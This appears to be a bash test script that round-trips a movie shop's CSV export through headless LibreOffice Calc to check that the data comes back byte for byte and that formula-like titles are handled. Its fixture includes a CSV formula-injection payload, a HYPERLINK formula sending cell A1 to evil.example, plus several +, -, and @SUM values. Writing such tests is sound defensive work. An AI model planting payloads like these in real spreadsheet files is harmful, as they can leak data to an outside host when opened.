#!/usr/bin/env bash
# The spreadsheet export opened and saved again by a real spreadsheet, LibreOffice Calc headless
# (Debian's libreoffice-calc-nogui), then imported back: a demo shop with titles a spreadsheet
# would take for formulas, numbers, dates and times is exported with --for-spreadsheet, opened
# as a spreadsheet opens a CSV (';' between the fields, UTF-8) and saved as CSV again, imported
# into an empty folder, and the record files compared byte for byte. Too slow for CI (Calc takes
# seconds to start), so it is a script of its own; its result is in bench/README.md.
#   spreadsheet_round_trip.sh [build]
set -euo pipefail
build=${1:-build}
merlanto="$(realpath "$build/merlanto")"
command -v soffice >/dev/null || { echo "soffice is missing (apt-get install libreoffice-calc-nogui)" >&2; exit 1; }
work=$(mktemp -d)
trap 'rm -rf "$work"' EXIT
cd "$work"

"$merlanto" demo shop >/dev/null
# Movies whose titles a spreadsheet would change or run, added as a supplier's file brings them.
cat >extra.csv <<'CSV'
code,title,rating,duration,quantity
900,"=HYPERLINK(""http://evil.example/?""&A1;""Click"")",1,1:30,007
901,+34 91 555 12 12,1,3/4,1e5
902,-2 copias,1,(3),12.5
903,@SUM(A1:A9),1,2026-03-02,"1,5"
904,'comilla,1,98 min,$5
CSV
"$merlanto" -C shop import movies ../extra.csv >/dev/null
"$merlanto" -C shop export --for-spreadsheet --output .. >/dev/null

# Calc opens the file (separator ';', text in '"', UTF-8) and saves it the same way.
mkdir saved
soffice --headless --infilter='CSV:59,34,76,1' \
    --convert-to 'csv:Text - txt - csv (StarCalc):59,34,76,1' --outdir saved movies.csv >/dev/null 2>&1
mkdir back
"$merlanto" -C back import movies ../saved/movies.csv

records=$(($(stat -c %s shop/nuevas.mto) / 1431))
if cmp -s shop/nuevas.mto back/nuevas.mto; then
    echo "round trip through LibreOffice Calc: all $records movies come back byte for byte"
else
    echo "round trip through LibreOffice Calc: the movies DIFFER"
    "$merlanto" -C back export --output .. >/dev/null
    "$merlanto" -C shop export --output shop-plain >/dev/null 2>&1 || true
    diff <(grep '^90' "$work/movies.csv") <(grep '^90' saved/movies.csv) || true
    exit 1
fi
